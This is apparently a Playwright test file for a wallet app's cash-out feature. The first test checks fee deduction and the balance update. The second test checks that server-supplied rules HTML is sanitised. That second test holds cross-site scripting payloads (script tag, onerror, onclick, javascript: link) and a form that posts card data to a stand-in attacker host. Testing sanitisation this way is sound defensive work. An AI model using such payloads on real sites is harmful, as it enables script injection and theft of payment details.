import { expect, test, type Page } from '@playwright/test'
import { openApp, signIn, sim, snap, watchToasts } from './helpers'

const ENTRY = 'pages/login/iosPrivacy'
const WALLET = 'pages/my/wallet/index'
const CASHOUT = 'pages/my/wallet/cashout/index'
const BOUND = '13800000001'
const CARD = '6222020200001234567'

const top = (page: Page) => page.locator('[data-active="true"]')

test('a cleaner cashes out from the wallet: the fee is taken off, the balance goes down', async ({ page }) => {
  const errors: string[] = []
  page.on('pageerror', (err) => errors.push(err.message))
  const consoleLines: string[] = []
  page.on('console', (m) => consoleLines.push(m.text()))

  await openApp(page)
  await signIn(page, BOUND)
  const s = sim(page)
  await s.open('/' + WALLET)
  await expect(top(page).locator('.balance-amount')).toHaveText('￥1,268.5')
  // 支付中, 可提现 (the cash-out quote), 待支付 (her 13 unpaid company orders)
  await expect(top(page).locator('.figure-value')).toHaveText(['--', '¥1,268.50', '¥1,240.80'])

  await top(page).getByText('提现', { exact: true }).click()
  await expect.poll(() => s.stack()).toEqual([ENTRY, WALLET, CASHOUT])
  await expect(top(page).locator('.card-number')).toHaveText('6222 **** **** *** 4567')
  await expect(top(page).locator('.balance')).toHaveText('可提现余额1,268.5元')
  await expect(top(page).locator('.fee-line')).toContainText('本次手续费 : ¥2.00元')
  const confirm = top(page).getByRole('button', { name: '确认提现' })
  await expect(confirm).toBeDisabled()

  await top(page).locator('.amount-input input').fill('100')
  await expect(confirm).toBeEnabled()
  await confirm.click()
  const popup = top(page).locator('.confirm-popup')
  await expect(popup).toContainText('是否确定提现?')
  await expect(popup).toContainText('到账 : 98.00元')
  await snap(page, 'cashout-confirm')

  const toasts = await watchToasts(page)
  const sent = page.waitForRequest((r) => new URL(r.url()).pathname.endsWith('/rest/app/Cash/getCash'))
  await popup.getByRole('button', { name: '确定' }).click()
  expect(new URL((await sent).url()).searchParams.get('money')).toBe('98.00')
  await expect(popup).toBeHidden()
  await expect.poll(toasts).toEqual(expect.arrayContaining(['提现中', '提现成功!']))

  // Back on the wallet 2000 ms later, which reads the balance anew.
  await expect.poll(() => s.stack(), { timeout: 5000 }).toEqual([ENTRY, WALLET])
  await expect(top(page).locator('.balance-amount')).toHaveText('￥1,168.5')
  await expect(top(page).locator('.figure-value')).toHaveText(['--', '¥1,168.50', '¥1,240.80'])
  await snap(page, 'wallet-after-cashout')

  // A second cash-out sees the new balance; "全部提现" offers all of it.
  await top(page).getByText('提现', { exact: true }).click()
  await expect(top(page).locator('.balance')).toHaveText('可提现余额1,168.5元')
  await top(page).getByText('全部提现').click()
  await expect(top(page).locator('.amount-input input')).toHaveValue('1168.50')

  expect(consoleLines.join('\n')).not.toContain(CARD)
  expect(errors).toEqual([])
})

test('the cash-out rules run nothing of what the server text carries', async ({ page }) => {
  const errors: string[] = []
  page.on('pageerror', (err) => errors.push(err.message))
  await page.route('**/api/rest/app/violation/getPunish?*', (route) =>
    route.fulfill({
      json: {
        code: 200,
        data: {
          details: [
            '<p>一、每月可免费提现3次</p>',
            '<script>window.__ran = "script"</script>',
            '<img src="/nothing-here.png" onerror="window.__ran = \'onerror\'">',
            '<p onclick="window.__ran = \'onclick\'">二、手续费说明</p>',
            '<a href="javascript:window.__ran = \'link\'">坏链接</a>',
            '<style>body { display: none }</style>',
            '<form action="https://evil.example/collect"><input name="card"><button>提交</button></form>',
          ].join(''),
        },
      },
    }),
  )
  await openApp(page)
  await signIn(page, BOUND)
  await sim(page).open('/pages/my/wallet/cashout/rule')

  const text = top(page).locator('.rich-text')
  await expect(text).toContainText('一、每月可免费提现3次')
  await top(page).getByText('二、手续费说明').click()
  await top(page).getByText('坏链接').click()
  // Give a broken image time to fail.
  await page.waitForTimeout(500)
  expect(await page.evaluate(() => (window as unknown as { __ran?: string }).__ran)).toBeUndefined()
  expect(await text.innerHTML()).not.toMatch(/<script|<style|<form|<input|<button|onerror|onclick|javascript:/i)
  await expect(page.locator('body')).toBeVisible()
  expect(errors).toEqual([])
  await snap(page, 'cashout-rules')
})
